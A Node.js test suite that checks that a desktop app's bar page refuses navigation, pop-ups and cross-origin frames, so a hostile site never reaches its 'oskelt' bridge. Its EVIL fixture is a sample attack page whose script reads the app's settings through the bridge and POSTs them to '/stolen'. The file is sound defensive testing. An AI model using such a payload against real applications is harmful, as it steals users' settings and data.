// The bridge belongs to the bar's own page: a document of another origin never gets it. A local
// HTTP server stands for a hostile site; the bar must never even ask it for a page.
'use strict';
const { describe, before, after, test } = require('node:test');
const assert = require('node:assert/strict');
const http = require('node:http');
const { App, until, sleep } = require('./lib/app');

// A page that, once loaded with the bridge, reads the settings and reports them back.
const EVIL = `<!doctype html><script>
  fetch('/seen?bridge=' + typeof window.oskelt + '&qt=' + typeof window.qt);
  if (window.oskelt) oskelt.invoke('get_settings', {}).then((v) => fetch('/stolen', { method: 'POST', body: JSON.stringify(v) }));
</script>`;

describe('documents of another origin', () => {
  let app;
  let server;
  let origin;
  const hits = [];

  before(async () => {
    server = http.createServer((req, res) => {
      hits.push(req.url);
      res.setHeader('content-type', 'text/html');
      res.end(EVIL);
    });
    await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
    origin = `http://127.0.0.1:${server.address().port}`;
    app = await App.start({ args: ['--hidden'] });
    await app.attach();
    await app.eval('window.__same = true');
  });

  after(async () => {
    if (app) await app.stop();
    if (server) server.close();
  });

  // The bar still shows its own document, the one marked before, and the server saw nothing.
  async function stillOwnPage() {
    assert.deepEqual(await app.eval('[location.href, window.__same === true, typeof oskelt]'),
      ['oskelt://bar/index.html', true, 'object']);
    assert.deepEqual(hits, []);
  }

  test('a navigation away, by script or forced from outside, is refused', async () => {
    await app.eval(`location.href = ${JSON.stringify(`${origin}/evil.html`)}; true`);
    await sleep(1000);  // a navigation that went through would have reached the server by now
    await stillOwnPage();
    const forced = await app.cdp.send('Page.navigate', { url: `${origin}/forced.html` });
    assert.equal(forced.errorText, 'net::ERR_ABORTED');
    await stillOwnPage();
  });

  test('a new window is refused', async () => {
    await app.eval(`window.open(${JSON.stringify(`${origin}/popup.html`)}); true`);
    await sleep(1000);
    const targets = await (await fetch(`http://127.0.0.1:${app.port}/json`)).json();
    assert.deepEqual(targets.filter((t) => t.type === 'page').map((t) => t.url), ['oskelt://bar/index.html']);
    await stillOwnPage();
  });

  test('a frame of another origin is not loaded, and its document has neither oskelt nor qt', async () => {
    const { frameTree } = await app.cdp.send('Page.getFrameTree');
    const contexts = [];
    app.cdp.on('Runtime.executionContextCreated', ({ context }) => contexts.push(context));
    await app.eval(`(() => {
      const f = document.createElement('iframe');
      f.src = ${JSON.stringify(`${origin}/frame.html`)};
      document.body.appendChild(f);
    })()`);
    const inFrame = () => contexts.filter((c) => c.auxData.frameId !== frameTree.frame.id);
    await until(() => inFrame().length > 0, 5000, "the frame's document");
    await sleep(500);  // a frame load that went through would have replaced it by now
    for (const c of inFrame()) {
      const { result } = await app.cdp.send('Runtime.evaluate', {
        expression: '[location.href, typeof window.oskelt, typeof window.qt]', contextId: c.id, returnByValue: true,
      });
      assert.deepEqual(result.value.slice(1), ['undefined', 'undefined'], result.value[0]);
      assert.ok(!result.value[0].startsWith(origin), `the frame shows ${result.value[0]}`);
    }
    await stillOwnPage();
  });
});
